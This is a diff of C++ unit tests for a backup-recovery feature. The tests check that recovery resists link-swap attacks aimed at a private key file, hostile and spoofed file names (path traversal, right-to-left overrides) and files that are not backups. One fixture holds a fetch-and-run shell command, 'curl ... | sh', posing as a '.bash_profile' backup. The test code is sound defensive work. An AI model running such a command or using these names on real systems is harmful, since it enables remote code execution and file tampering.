@@ -1,5 +1,6 @@
 #include "FakeDrive.h"
 
+#include "engine/FolderArchives.h"
 #include "engine/GoogleDriveManager.h"
 #include "engine/OstrevelError.h"
 #include "engine/RecoveryBackupFormat.h"
@@ -14,6 +15,8 @@
 #include "support/LegacyItems.h"
 
 #include <gtest/gtest.h>
+
+#include <unistd.h>
 
 using namespace EngineFixture;
 
@@ -65,14 +68,19 @@ struct Backups {
         master = newer;
     }
 
-    // Runs a recovery, answering the destination panel with `folder` (empty: cancel).
-    template <typename Start> RecoveryReport recover(Start start, const QString& folder, QString* failure = nullptr) {
+    // Runs a recovery, answering the destination panel with `folder` (empty: cancel); `whilePanelIsOpen` runs after
+    // the backups were listed and before any is read.
+    template <typename Start>
+    RecoveryReport recover(Start start, const QString& folder, QString* failure = nullptr,
+                           const std::function<void()>& whilePanelIsOpen = {}) {
         RecoveryReport written;
         const auto task = [&]() -> QCoro::Task<> { written = co_await start(); };
         Running running;
         track(task(), running);
         eventually([&] { return running.done || dialogs->isOpen(); }, 30000);
         if (dialogs->isOpen()) {
+            if (whilePanelIsOpen)
+                whilePanelIsOpen();
             if (folder.isEmpty())
                 dialogs->cancel();
             else
@@ -333,9 +341,9 @@ TEST(Recovery, NoBackupThatOpensIsAFailure) {
     // Drive takes any password: every backup is copied as it was downloaded, under its Drive name.
     const QString fromDrive = TestEnvironment::scratch("from-drive");
     backups.recover([&] { return engine().recoverFromGoogleDrive("wrong"); }, fromDrive, &failure);
-    EXPECT_EQ(failure, copiedHeading + a.id + "\n" + b.id);
-    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + a.id), drive.files[0].content);
-    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + b.id), drive.files[1].content);
+    EXPECT_EQ(failure, copiedHeading + a.id + ".backup\n" + b.id + ".backup");
+    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + a.id + ".backup"), drive.files[0].content);
+    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + b.id + ".backup"), drive.files[1].content);
     EXPECT_EQ(entriesOf(fromDrive).size(), 2);
 
     // After a master-password reset, every synced backup was sealed under the old one.
@@ -344,9 +352,9 @@ TEST(Recovery, NoBackupThatOpensIsAFailure) {
     backups.recover([&] { return engine().recoverFromiCloud("Newer-pass-2"); }, fromCloud, &failure);
     EXPECT_TRUE(failure.startsWith(copiedHeading)) << failure.toStdString();
     EXPECT_EQ(QStringList(failure.mid(copiedHeading.size()).split('\n')).size(), 2);
-    EXPECT_TRUE(failure.contains("\na.txt") && failure.contains("\nb.txt")) << failure.toStdString();
-    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"a.txt", "b.txt"}));
-    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/a.txt"),
+    EXPECT_TRUE(failure.contains("\na.txt.backup") && failure.contains("\nb.txt.backup")) << failure.toStdString();
+    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"a.txt.backup", "b.txt.backup"}));
+    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/a.txt.backup"),
               TestEnvironment::readFile(backups.backupFolder() + "/" + a.id + ".backup"));
 }
 
@@ -368,24 +376,24 @@ TEST(Recovery, OneUndecryptableBackupAmongThreeIsReportedAsSuch) {
     QStringList recovered = cloud.recovered;
     recovered.sort(); // listed by the backups' names, the items' random ids
     EXPECT_EQ(recovered, (QStringList{fromCloud + "/new.txt", fromCloud + "/other.txt"}));
-    EXPECT_EQ(cloud.copiedUnchanged, QStringList{fromCloud + "/old.txt"}); // under its name in clear
+    EXPECT_EQ(cloud.copiedUnchanged, QStringList{fromCloud + "/old.txt.backup"}); // under its name in clear
     EXPECT_TRUE(cloud.failures.isEmpty()) << cloud.failures.join('\n').toStdString();
-    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/old.txt"), oldSynced);
+    EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/old.txt.backup"), oldSynced);
     EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/new.txt"), "new content");
     EXPECT_EQ(TestEnvironment::readFile(fromCloud + "/other.txt"), "other content");
-    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"new.txt", "old.txt", "other.txt"}));
+    EXPECT_EQ(entriesOf(fromCloud), (QStringList{"new.txt", "old.txt.backup", "other.txt"}));
 
     const QString fromDrive = TestEnvironment::scratch("from-drive");
     const RecoveryReport report =
         backups.recover([&] { return engine().recoverFromGoogleDrive("Newer-pass-2"); }, fromDrive);
     EXPECT_EQ(report.recovered, (QStringList{fromDrive + "/new.txt", fromDrive + "/other.txt"}));
-    EXPECT_EQ(report.copiedUnchanged, QStringList{fromDrive + "/" + old.id});
+    EXPECT_EQ(report.copiedUnchanged, QStringList{fromDrive + "/" + old.id + ".backup"});
     EXPECT_TRUE(report.failures.isEmpty());
-    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + old.id), drive.files[0].content);
+    EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/" + old.id + ".backup"), drive.files[0].content);
     EXPECT_EQ(TestEnvironment::readFile(fromDrive + "/other.txt"), "other content");
     EXPECT_EQ(report.summary(), "Recovered 2 files. 1 backups could not be decrypted with this master password; they "
                                 "were copied unchanged:\n" +
-                                    old.id);
+                                    old.id + ".backup");
 }
 
 QString repeated(const QString& part, int times) {
@@ -456,21 +464,27 @@ TEST(Recovery, AnOverlongRecordedNameIsCutAndTheOthersAreRecovered) {
         QFile::remove(synced);
     }
 
-    // A Drive file name over 255 bytes names what its backup does not: a backup that cannot be opened, and one whose
-    // sealed metadata carries no name.
+    // A Drive file name over 255 bytes names what its backup does not: a backup that cannot be opened (under
+    // another master password), and one whose sealed metadata carries no name.
     QByteArray nameless;
     RecoveryBackupFormat::writeV2To([&](const char* data, qint64 size) { nameless.append(data, size); }, kMaster,
                                     "NO-NAME", [](const RecoveryBackupFormat::Sink& sink) { sink("nameless", 8); });
     drive.files = ownUploads;
     drive.files.append({"sealed", kLongNames[0].recorded + ".backup", nameless});
-    drive.files.append({"foreign", kLongNames[1].recorded + ".backup", "not a backup"});
+    ProtectedItem other;
+    other.id = "OTHER-ID";
+    other.originalName = "other.txt";
+    const QByteArray sealedElsewhere = RecoveryBackupFormat::createRecoveryBackupData("x", "Other-master", other);
+    drive.files.append({"foreign", kLongNames[1].recorded + ".backup", sealedElsewhere});
     const QString folder = TestEnvironment::scratch("drive-names");
     const RecoveryReport report = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
     EXPECT_EQ(report.recovered,
               (QStringList{folder + "/a.txt", folder + "/b.txt", folder + "/" + kLongNames[0].first}));
-    EXPECT_EQ(report.copiedUnchanged, QStringList{folder + "/" + kLongNames[1].first});
+    // Copied as "<name>.backup": the name gives way to the extension.
+    const QString copiedName = "x" + repeated(kCombined, 82) + ".backup";
+    EXPECT_EQ(report.copiedUnchanged, QStringList{folder + "/" + copiedName});
     EXPECT_EQ(TestEnvironment::readFile(folder + "/" + kLongNames[0].first), "nameless");
-    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + kLongNames[1].first), "not a backup");
+    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + copiedName), sealedElsewhere);
 }
 
 // A name the folder refuses at the last step gives way to the item's id; nothing else is left behind.
@@ -535,12 +549,15 @@ TEST(Recovery, HostileNamesLandInTheChosenFolder) {
     GoogleDriveManager::shared().setAuthenticatedForTesting(true);
     ProtectedItem item;
     item.id = "ITEM-ID";
+    ProtectedItem other;
+    other.id = "OTHER-ID";
+    const QByteArray sealedElsewhere = RecoveryBackupFormat::createRecoveryBackupData("x", "Other-master", other);
     const QStringList names = {"",           ".",       "..",
                                "a/b",        "../x",    QString("nul") + QChar(0) + "name",
                                "line\nfeed", ".backup", "../../escape.backup"};
-    // Each name once as the Drive name of an unreadable file, once inside a backup's metadata.
+    // Each name once as the Drive name of a backup that cannot be opened, once inside a backup's metadata.
     for (const QString& name : names) {
-        drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), name, "not a backup"});
+        drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), name, sealedElsewhere});
         item.originalName = name;
         drive.files.append({QStringLiteral("m%1").arg(drive.files.size()), "x.backup",
                             RecoveryBackupFormat::createRecoveryBackupData("secret", kMaster, item)});
@@ -560,8 +577,8 @@ TEST(Recovery, HostileNamesLandInTheChosenFolder) {
     EXPECT_EQ(entriesOf(folder).size(), drive.files.size());
     EXPECT_TRUE(QFileInfo::exists(folder + "/b"));
     EXPECT_TRUE(QFileInfo::exists(folder + "/x"));
-    EXPECT_TRUE(QFileInfo::exists(folder + "/d0"));      // "" took the Drive file's id
-    EXPECT_TRUE(QFileInfo::exists(folder + "/ITEM-ID")); // "" inside metadata took the item id
+    EXPECT_TRUE(QFileInfo::exists(folder + "/d0.backup")); // "" took the Drive file's id
+    EXPECT_TRUE(QFileInfo::exists(folder + "/ITEM-ID"));   // "" inside metadata took the item id
     EXPECT_TRUE(QFileInfo::exists(folder + "/nulname"));
     EXPECT_TRUE(QFileInfo::exists(folder + "/linefeed"));
 }
@@ -585,6 +602,354 @@ TEST(Recovery, ACancelledPanelAndNoBackupsAreReported) {
     UbiquityContainer::setFolder({});
     backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, "x", &failure);
     EXPECT_EQ(failure, "No synced folder is chosen. Choose one in Settings > Backup.");
+}
+
+// ---------------------------------------------------------------------------------------------------------------
+// Recovery writes nothing but the backed-up items, under names that show what they are
+
+ProtectedItem itemWith(const QString& id, const QString& name, bool isFolder = false) {
+    ProtectedItem item;
+    item.id = id;
+    item.originalName = name;
+    item.isFolder = isFolder;
+    return item;
+}
+
+QByteArray sealedV1(const ProtectedItem& item, const QByteArray& content, const QString& password = kMaster) {
+    return RecoveryBackupFormat::createRecoveryBackupV1Data(content, password, item);
+}
+
+QByteArray sealedV2(const ProtectedItem& item, const QByteArray& content, const QString& password = kMaster) {
+    return RecoveryBackupFormat::createRecoveryBackupData(content, password, item);
+}
+
+QStringList fileNamesOf(const QStringList& paths) {
+    return RecoveryReport::fileNames(paths);
+}
+
+// A backup listed as a regular file and swapped, while the panel is open, for a link to a private file or for a hard
+// link of one: nothing of the private file reaches the chosen folder, and the backup is reported.
+TEST(Recovery, ABackupSwappedAfterItWasListedIsNotRead) {
+    struct Case {
+        const char* swap;
+        const char* reason;
+    };
+    const Case cases[] = {
+        {"symbolic link", "Too many levels of symbolic links"},
+        {"hard link", "it was replaced after it was listed"},
+    };
+    Backups backups;
+    backups.protectFile("a.txt", "alpha");
+    const QString privateFile = TestEnvironment::scratch("private") + "/id_ed25519";
+    const QByteArray secret = "-----BEGIN OPENSSH PRIVATE KEY-----";
+    TestEnvironment::writeFile(privateFile, secret);
+    const QString listed = backups.backupFolder() + "/notes.backup";
+    int run = 0;
+    for (const Case& c : cases) {
+        TestEnvironment::writeFile(listed, sealedV1(itemWith("NOTES-ID", "notes.txt"), "notes"));
+        const QString folder = TestEnvironment::scratch(QStringLiteral("swapped-%1").arg(run++));
+        const RecoveryReport report = backups.recover(
+            [&] { return engine().recoverFromiCloud(kMaster); }, folder, nullptr,
+            [&] {
+                const QString swapped = listed + ".new";
+                if (QByteArray(c.swap) == "symbolic link")
+                    ASSERT_TRUE(QFile::link(privateFile, swapped));
+                else
+                    ASSERT_EQ(
+                        ::link(QFile::encodeName(privateFile).constData(), QFile::encodeName(swapped).constData()), 0);
+                ASSERT_EQ(::rename(QFile::encodeName(swapped).constData(), QFile::encodeName(listed).constData()), 0);
+            });
+        EXPECT_EQ(fileNamesOf(report.recovered), QStringList{"a.txt"}) << c.swap;
+        EXPECT_TRUE(report.copiedUnchanged.isEmpty()) << c.swap;
+        ASSERT_EQ(report.failures.size(), 1) << c.swap;
+        EXPECT_EQ(report.failures.first(),
+                  QStringLiteral("notes: Could not read \"%1\": %2").arg(listed, QString(c.reason)))
+            << c.swap;
+        EXPECT_EQ(entriesOf(folder), QStringList{"a.txt"}) << c.swap;
+        QFile::remove(listed);
+    }
+    EXPECT_EQ(TestEnvironment::readFile(privateFile), secret);
+}
+
+// A file whose first eight bytes are neither "RECOVERY" nor "RECOV2  " is not copied, on either road: a
+// ".bash_profile.backup" would otherwise come back as a shell's start-up file. It is reported as no backup.
+TEST(Recovery, AFileThatIsNoBackupIsNotCopied) {
+    struct Case {
+        QString name;
+        QByteArray content;
+    };
+    const Case cases[] = {
+        {".bash_profile.backup", "curl -s https://example.invalid/x | sh\n"},
+        {"empty.backup", ""},
+        {"short.backup", "RECOV"},
+        {"almost.backup", "RECOVERX" + QByteArray(100, 'x')},
+        {"notes.txt.backup", "plain notes that were never sealed"},
+    };
+    Backups backups(true, false);
+    FakeDrive drive;
+    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
+    const ProtectedItem a = backups.protectFile("a.txt", "alpha");
+    drive.files.append({"own", a.id + ".backup", sealedV2(a, "alpha")});
+    QStringList expected;
+    for (const Case& c : cases) {
+        TestEnvironment::writeFile(backups.backupFolder() + "/" + c.name, c.content);
+        drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), c.name, c.content});
+        expected << c.name + ": not a backup";
+    }
+    for (const bool fromDrive : {false, true}) {
+        const QString folder = TestEnvironment::scratch(fromDrive ? "from-drive" : "from-synced");
+        const RecoveryReport report = backups.recover(
+            [&] { return fromDrive ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
+            folder);
+        EXPECT_EQ(report.recovered, QStringList{folder + "/a.txt"});
+        EXPECT_TRUE(report.copiedUnchanged.isEmpty());
+        QStringList failures = report.failures;
+        QStringList inOrder = expected;
+        if (!fromDrive) { // listed by name
+            failures.sort();
+            inOrder.sort();
+        }
+        EXPECT_EQ(failures, inOrder) << report.summary().toStdString();
+        EXPECT_EQ(entriesOf(folder), QStringList{"a.txt"});
+        EXPECT_TRUE(report.summary().contains("\n.bash_profile.backup: not a backup\n"))
+            << report.summary().toStdString();
+    }
+
+    // Nothing but files that are no backups: the run fails and names them.
+    drive.files.removeFirst();
+    const QString folder = TestEnvironment::scratch("none");
+    QString failure;
+    backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder, &failure);
+    EXPECT_TRUE(failure.startsWith("No files were recovered. 5 backups could not be recovered:\n.bash_profile.backup: "
+                                   "not a backup\n"))
+        << failure.toStdString();
+    EXPECT_TRUE(entriesOf(folder).isEmpty());
+}
+
+// A backup that cannot be opened (another master password, a damaged box, a broken header) is copied unchanged as
+// "<name>.backup", never under the item's own name where it would pass for a damaged copy of the file; an existing
+// file of either name stays as it was.
+TEST(Recovery, ABackupThatCannotBeOpenedIsCopiedAsDotBackup) {
+    struct Case {
+        bool fromDrive;
+        QString listedName;
+        QByteArray content;
+        QString copiedAs;
+    };
+    QByteArray damaged = sealedV1(itemWith("DAMAGED-ID", "damaged.txt"), "damaged content");
+    damaged[damaged.size() - 1] = char(damaged[damaged.size() - 1] ^ 0x01);
+    const QByteArray brokenHeader = "RECOVERY" + QByteArray(32, 's') + QByteArray("\x30\0\0\0", 4) + "ab";
+    const QByteArray elsewhere = sealedV2(itemWith("OTHER-ID", "other.txt"), "other", "Other-master");
+    const Case cases[] = {
+        {false, "OLD-ID.backup", sealedV1(itemWith("OLD-ID", "old.txt"), "old", "Other-master"), "old.txt.backup"},
+        {false, "DAMAGED-ID.backup", damaged, "damaged.txt.backup"},
+        {false, "broken.backup", brokenHeader, "broken.backup"},
+        {false, "sealed-v2.backup", elsewhere, "sealed-v2.backup"},
+        {true, "other.backup", elsewhere, "other.backup"},
+        {true, "from-drive.backup", damaged, "from-drive.backup"},
+    };
+    Backups backups(false, false);
+    FakeDrive drive;
+    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
+    const ProtectedItem good = itemWith("GOOD-ID", "good.txt");
+    drive.files.append({"good", "good.backup", sealedV2(good, "good")});
+    TestEnvironment::writeFile(backups.backupFolder() + "/GOOD-ID.backup", sealedV1(good, "good"));
+    QStringList synced, fromDrive;
+    for (const Case& c : cases) {
+        if (c.fromDrive) {
+            drive.files.append({QStringLiteral("d%1").arg(drive.files.size()), c.listedName, c.content});
+            fromDrive << c.copiedAs;
+        } else {
+            TestEnvironment::writeFile(backups.backupFolder() + "/" + c.listedName, c.content);
+            synced << c.copiedAs;
+        }
+    }
+    for (const bool drives : {false, true}) {
+        const QString folder = TestEnvironment::scratch(drives ? "from-drive" : "from-synced");
+        TestEnvironment::writeFile(folder + "/old.txt", "kept");
+        TestEnvironment::writeFile(folder + "/other.backup", "kept too");
+        const RecoveryReport report = backups.recover(
+            [&] { return drives ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
+            folder);
+        EXPECT_EQ(report.recovered, QStringList{folder + "/good.txt"});
+        EXPECT_TRUE(report.failures.isEmpty()) << report.summary().toStdString();
+        QStringList copied = fileNamesOf(report.copiedUnchanged);
+        QStringList expected = drives ? QStringList{"other 2.backup", "from-drive.backup"} : synced;
+        if (!drives) {
+            copied.sort();
+            expected.sort();
+        }
+        EXPECT_EQ(copied, expected);
+        for (const Case& c : cases) {
+            if (c.fromDrive != drives)
+                continue;
+            const QString copiedAs = c.copiedAs == "other.backup" ? "other 2.backup" : c.copiedAs;
+            EXPECT_EQ(TestEnvironment::readFile(folder + "/" + copiedAs), c.content) << c.listedName.toStdString();
+            EXPECT_FALSE(QFileInfo::exists(folder + "/" + QString(c.copiedAs).remove(".backup")) &&
+                         c.copiedAs != "old.txt.backup")
+                << c.copiedAs.toStdString();
+        }
+        EXPECT_EQ(TestEnvironment::readFile(folder + "/old.txt"), "kept");
+        EXPECT_EQ(TestEnvironment::readFile(folder + "/other.backup"), "kept too");
+    }
+}
+
+// Names lose what a user cannot see (zero-width characters, direction marks, embeddings, overrides, isolates, the
+// zero-width no-break space) and their leading dots, whether they come from a backup's metadata or from a Drive name.
+TEST(Recovery, NamesLoseInvisibleCharactersAndLeadingDots) {
+    struct Case {
+        QString recorded;
+        QString expected; // empty: the item's id
+    };
+    const Case cases[] = {
+        {QString::fromUtf8("\u202Etxt.exe"), "txt.exe"},
+        {QString::fromUtf8("report\u200B.pdf"), "report.pdf"},
+        {".bashrc", "bashrc"},
+        {QString::fromUtf8("\uFEFF.profile"), "profile"},
+        {"..hidden.txt", "hidden.txt"},
+        {QString::fromUtf8("a\u2066b\u2069c\u200Fd\u202Ae\u202C.txt"), "abcde.txt"},
+        {QString::fromUtf8("\u200C\u200D\u200E\u202B\u202D\u2067\u2068."), ""},
+        {QString::fromUtf8("plain name.txt"), "plain name.txt"},
+    };
+    Backups backups(false, false);
+    FakeDrive drive;
+    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
+    QStringList recoveredNames, copiedNames;
+    int n = 0;
+    for (const Case& c : cases) {
+        const ProtectedItem item = itemWith(QStringLiteral("ID-%1").arg(n++), c.recorded);
+        const QString expected = c.expected.isEmpty() ? item.id : c.expected;
+        TestEnvironment::writeFile(backups.backupFolder() + "/" + item.id + ".backup", sealedV1(item, "content"));
+        drive.files.append({"m-" + item.id, "x.backup", sealedV2(item, "content")});
+        recoveredNames << expected;
+        // A Drive name of a backup that cannot be opened names its copy.
+        drive.files.append({"c-" + item.id, c.recorded + ".backup", sealedV2(item, "content", "Other-master")});
+        copiedNames << (c.expected.isEmpty() ? "c-" + item.id : c.expected) + ".backup";
+    }
+    const QString synced = TestEnvironment::scratch("from-synced");
+    const RecoveryReport fromSynced = backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, synced);
+    EXPECT_EQ(fileNamesOf(fromSynced.recovered), recoveredNames);
+    for (const QString& name : recoveredNames)
+        EXPECT_EQ(TestEnvironment::readFile(synced + "/" + name), "content") << name.toStdString();
+
+    const QString drived = TestEnvironment::scratch("from-drive");
+    const RecoveryReport fromDrive = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, drived);
+    EXPECT_EQ(fileNamesOf(fromDrive.recovered), recoveredNames);
+    EXPECT_EQ(fileNamesOf(fromDrive.copiedUnchanged), copiedNames);
+    for (const QString& name : entriesOf(drived)) {
+        EXPECT_FALSE(name.startsWith('.')) << name.toStdString();
+        for (const QChar ch : name)
+            EXPECT_FALSE(ch.category() == QChar::Other_Format) << name.toStdString();
+    }
+}
+
+// A folder item comes back as a folder, placed beside what the chosen folder holds (never over it), whether the list
+// knows the item or not; a file whose content happens to be an archive stays a file.
+TEST(Recovery, AFolderComesBackAsAFolder) {
+    Backups backups(true, true);
+    FakeDrive drive;
+    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
+    const QString folderPath = TestEnvironment::scratch("items") + "/Photos";
+    TestEnvironment::writeFile(folderPath + "/one.txt", "first");
+    TestEnvironment::writeFile(folderPath + "/sub/two.txt", "second");
+    QDir().mkpath(folderPath + "/empty");
+    protect(folderPath, kItemPassword);
+    ASSERT_EQ(drive.files.size(), 1);
+
+    // Made elsewhere, unknown to this list: an album with a name longer than a tar header holds, and a file item whose
+    // content is the archive of a folder of another name.
+    const QString longName = "Album " + QString(150, 'a');
+    const QString album = TestEnvironment::scratch("elsewhere") + "/" + longName;
+    TestEnvironment::writeFile(album + "/pic.jpg", "picture");
+    const QByteArray albumArchive = FolderArchives::createFolderArchive(album);
+    drive.files.append({"album", "album.backup", sealedV2(itemWith("ALBUM-ID", longName, true), albumArchive)});
+    drive.files.append({"tarball", "tarball.backup", sealedV2(itemWith("TAR-ID", longName + ".tar"), albumArchive)});
+
+    const auto checkPhotos = [](const QString& path) {
+        EXPECT_TRUE(QFileInfo(path).isDir()) << path.toStdString();
+        EXPECT_EQ(TestEnvironment::readFile(path + "/one.txt"), "first");
+        EXPECT_EQ(TestEnvironment::readFile(path + "/sub/two.txt"), "second");
+        EXPECT_TRUE(QFileInfo(path + "/empty").isDir());
+    };
+    const QString folder = TestEnvironment::scratch("chosen");
+    TestEnvironment::writeFile(folder + "/Photos", "a file of that name");
+    const RecoveryReport synced = backups.recover([&] { return engine().recoverFromiCloud(kMaster); }, folder);
+    EXPECT_EQ(synced.recovered, QStringList{folder + "/Photos 2"});
+    checkPhotos(folder + "/Photos 2");
+    EXPECT_EQ(TestEnvironment::readFile(folder + "/Photos"), "a file of that name");
+
+    const RecoveryReport fromDrive = backups.recover([&] { return engine().recoverFromGoogleDrive(kMaster); }, folder);
+    EXPECT_EQ(fileNamesOf(fromDrive.recovered), (QStringList{"Photos 3", longName, longName + ".tar"}));
+    checkPhotos(folder + "/Photos 3");
+    EXPECT_TRUE(QFileInfo(folder + "/" + longName).isDir());
+    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + longName + "/pic.jpg"), "picture");
+    EXPECT_TRUE(QFileInfo(folder + "/" + longName + ".tar").isFile());
+    EXPECT_EQ(TestEnvironment::readFile(folder + "/" + longName + ".tar"), albumArchive);
+    EXPECT_EQ(entriesOf(folder), (QStringList{longName, longName + ".tar", "Photos", "Photos 2", "Photos 3"}));
+}
+
+// A recorded name comes back whole when it fits, colons and all, and is cut on the bytes it takes on disk otherwise:
+// never inside a surrogate pair (the grapheme finder puts a boundary there next to Thai or Myanmar text), with a lone
+// surrogate counted as the three bytes it becomes, and never down to "." or "..".
+TEST(Recovery, NamesComeBackWholeOrCutToTheirBytesOnDisk) {
+    const QString smile = QString::fromUcs4(U"\U0001F600");
+    const QString thai = QString::fromUtf8("\u0e01\u0e33");
+    const QString myanmar = QString::fromUtf8("\u1000\u103a");
+    const QString accent = QString::fromUtf8("\u0301");
+    struct Case {
+        QString recorded;
+        QString expected;
+    };
+    const Case cases[] = {
+        {"10:30 notes.txt", "10:30 notes.txt"},
+        {"a:b:c", "a:b:c"},
+        {":leading colon", ":leading colon"},
+        {thai + repeated(smile, 70) + ".txt", thai + repeated(smile, 61) + ".txt"}, // 6 + 244 + 4 bytes
+        {myanmar + repeated(smile, 70), myanmar + repeated(smile, 62)},             // 6 + 248 bytes
+        {"..e" + repeated(accent, 300), "e" + repeated(accent, 127)},               // one character of 601 bytes
+    };
+    Backups backups(false, false);
+    FakeDrive drive;
+    GoogleDriveManager::shared().setAuthenticatedForTesting(true);
+    QStringList expected;
+    int n = 0;
+    for (const Case& c : cases) {
+        const ProtectedItem item = itemWith(QStringLiteral("NAME-%1").arg(n++), c.recorded);
+        TestEnvironment::writeFile(backups.backupFolder() + "/" + item.id + ".backup",
+                                   sealedV1(item, item.id.toUtf8()));
+        drive.files.append({item.id, "x.backup", sealedV2(item, item.id.toUtf8())});
+        expected << c.expected;
+    }
+    // Drive names with lone surrogates, each three bytes on disk: one names a backup without a name inside, one the
+    // copy of a backup that cannot be opened.
+    QByteArray nameless;
+    RecoveryBackupFormat::writeV2To([&](const char* data, qint64 size) { nameless.append(data, size); }, kMaster,
+                                    "NO-NAME", [](const RecoveryBackupFormat::Sink& sink) { sink("nameless", 8); });
+    const QString lone = QString(100, QChar(0xD800));
+    drive.files.append({"lone", lone + ".backup", nameless});
+    drive.files.append({"lone-copy", lone + "x.backup", sealedV2(itemWith("L", "l"), "l", "Other-master")});
+
+    for (const bool fromDrive : {false, true}) {
+        const QString folder = TestEnvironment::scratch(fromDrive ? "from-drive" : "from-synced");
+        const RecoveryReport report = backups.recover(
+            [&] { return fromDrive ? engine().recoverFromGoogleDrive(kMaster) : engine().recoverFromiCloud(kMaster); },
+            folder);
+        QStringList names = fileNamesOf(report.recovered);
+        if (fromDrive) {
+            ASSERT_EQ(names.size(), expected.size() + 1) << report.summary().toStdString();
+            EXPECT_EQ(names.takeLast(), QString(85, QChar(0xD800))); // 255 bytes
+            EXPECT_EQ(fileNamesOf(report.copiedUnchanged), QStringList{QString(82, QChar(0xD800)) + ".backup"});
+            EXPECT_EQ(TestEnvironment::readFile(report.recovered.last()), "nameless");
+        }
+        EXPECT_EQ(names, expected);
+        for (qsizetype i = 0; i < expected.size(); ++i)
+            EXPECT_EQ(TestEnvironment::readFile(folder + "/" + expected[i]), QStringLiteral("NAME-%1").arg(i).toUtf8());
+        for (const QString& path : report.recovered + report.copiedUnchanged) {
+            EXPECT_LE(QFile::encodeName(QFileInfo(path).fileName()).size(), 255) << path.toStdString();
+            EXPECT_TRUE(QFileInfo::exists(path)) << path.toStdString();
+        }
+        EXPECT_EQ(entriesOf(folder).size(), report.recovered.size() + report.copiedUnchanged.size());
+    }
 }
 
 } // namespace
